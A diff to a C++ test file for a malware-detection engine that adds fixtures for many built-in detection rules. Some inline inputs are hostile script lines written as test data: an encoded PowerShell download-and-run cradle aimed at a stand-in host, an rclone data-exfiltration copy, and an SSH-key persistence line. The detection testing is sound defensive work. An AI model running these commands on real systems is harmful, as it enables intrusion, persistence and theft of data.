@@ -1,5 +1,7 @@
 // Every built-in rule fires on at least one real input: files made by tools
 // (fixtures of the parsers' own tests) or short scripts written here.
+#include <set>
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
@@ -68,6 +70,43 @@ const std::vector<row>& rows() {
       {"SVHE-UNSIGNED-EXEC", "elf/tiny-static", "", "/tmp/a"},
       {"SVHE-MACHO-UNSIGNED", "macho/librwx.dylib", "", "/work/in/a.dylib"},
 
+      // testdata/rules/, made by its make.sh.
+      {"SVHE-PE-ENTROPY-WHOLE", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-OVERLAY", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-TIMESTAMP-ANOMALY", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-LOW-IMPORTS-HIGH-ENTROPY", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-INJECTION-IMPORTS", "rules/pe-imports.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-REMOTE-THREAD", "rules/pe-imports.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-PERSISTENCE-IMPORTS", "rules/pe-imports.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-KEYLOG", "rules/pe-imports.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-TLS-CALLBACKS", "rules/pe-tls-packed.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-ENCRYPTED-DATA", "rules/pe-encrypted-data.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-ANTI-VM", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-STR-CREDENTIAL", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-STR-INJECTION", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-STR-RANSOM-NOTE", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-NET-MANY-URLS", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-NET-SUSPICIOUS-TLD", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-BIN-CRYPTOMINER", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-BIN-INFOSTEALER", "rules/pe-strings.exe", "", "/work/in/a.exe"},
+      {"SVHE-ELF-SYSTEMD-SELF-INSTALL", "rules/elf-strings", "", "/work/in/a"},
+      {"SVHE-ELF-CRON-PERSIST", "rules/elf-strings", "", "/work/in/a"},
+      {"SVHE-ELF-BUSYBOX-DROPPER", "rules/elf-strings", "", "/work/in/a"},
+      {"SVHE-BIN-PROCESS-MASQUERADE", "rules/elf-strings", "", "/work/in/a"},
+      {"SVHE-ELF-UPX", "rules/elf-upx-names", "", "/work/in/a"},
+      {"SVHE-ELF-NO-SECTIONS", "rules/elf-no-sections", "", "/work/in/a"},
+      {"SVHE-ELF-HIGH-ENTROPY", "rules/elf-random-data", "", "/work/in/a"},
+      {"SVHE-MACHO-SUSPICIOUS-DYLIB", "rules/macho-loader", "", "/work/in/a"},
+      {"SVHE-MACHO-SELF-MODIFYING-LOADER", "rules/macho-loader", "", "/work/in/a"},
+      {"SVHE-MACHO-HIGH-ENTROPY", "rules/macho-random-text.dylib", "", "/work/in/a.dylib"},
+      {"SVHE-MACHO-ENCRYPTED", "rules/macho-encrypted.dylib", "", "/work/in/a.dylib"},
+      {"SVHE-MACHO-DYLD-ENV", "rules/macho-dyld-env.dylib", "", "/work/in/a.dylib"},
+      {"SVHE-MACHO-DANGEROUS-ENTITLEMENT", "rules/macho-entitled.dylib", "", "/work/in/a.dylib"},
+      {"SVHE-DOC-OLE-EMBEDDED", "rules/ole-embedded.doc", "", "/work/in/a.doc"},
+      {"SVHE-DOC-EMBEDDED-EXE", "rules/docx-with-exe.docx", "", "/work/in/a.docx"},
+      {"SVHE-DOC-OOXML-EXTERNAL-RELATIONSHIP", "rules/xlsm-external.xlsm", "", "/work/in/a.xlsm"},
+      {"SVHE-PDF-OBFUSCATED", "rules/pdf-obfuscated.pdf", "", "/work/in/a.pdf"},
+
       {"SVHE-SCRIPT-PS-ENCODED", "", "powershell -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA\n", "/work/in/a.ps1"},
       {"SVHE-SCRIPT-BATCH-LARGE-PS-LOADER", "",
        padded("@echo off\npowershell -c \"IEX (gc x)\"\n", 1048576, "rem padding\r\n"), "/work/in/a.bat"},
@@ -122,6 +161,11 @@ const std::vector<row>& rows() {
       {"SVHE-SCRIPT-SECURITY-RECON", "", "Get-WmiObject -Namespace root\\SecurityCenter2 -Class AntiVirusProduct\n",
        "/work/in/a.ps1"},
       {"SVHE-SCRIPT-EXFIL-TOOL", "", "#!/bin/sh\nrclone copy /data remote:bucket\n", "/work/in/a.sh"},
+      // Backticks, carets, eval(, a 2100-character line and an encoded download: five signals of seven.
+      {"SVHE-SCRIPT-OBFUSCATION", "",
+       "$a = 'I`n`v`o`k`e'; $b = 'c^m^d^^^^^^^^^^'; eval($a)\n$c = '" + std::string(2100, 'y') + "'\n"
+       "$d = 'SUVYIChOZXctT2JqZWN0IE5ldC5XZWJDbGllbnQpLkRvd25sb2FkU3RyaW5nKCdodHRwOi8vYS5leGFtcGxlL3gnKQ=='\n",
+       "/work/in/a.ps1"},
       {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "", "[type](\"{1}{0}\" -f 'ment','System.Manage')\n", "/work/in/a.ps1"},
       {"SVHE-SCRIPT-UNIX-PERSISTENCE", "", "#!/bin/sh\necho 'ssh-rsa AAAA' >> ~/.ssh/authorized_keys\n",
        "/work/in/a.sh"},
@@ -170,6 +214,13 @@ TEST(BuiltinRuleFixtures, EachRowFiresItsRule) {
     for (const Detection& d : j.detections) fired.push_back(d.ID);
     EXPECT_THAT(fired, ::testing::Contains(r.rule)) << r.rule << " on " << (r.fixture.empty() ? r.path : r.fixture);
   }
+}
+
+TEST(BuiltinRuleFixtures, EveryRuleHasARow) {
+  Engine e = *NewRulesOnly();
+  std::set<std::string> covered;
+  for (const row& r : rows()) covered.insert(r.rule);
+  for (const compiledRule& rule : e.state().rules) EXPECT_TRUE(covered.contains(rule.id)) << rule.id;
 }
 
 TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
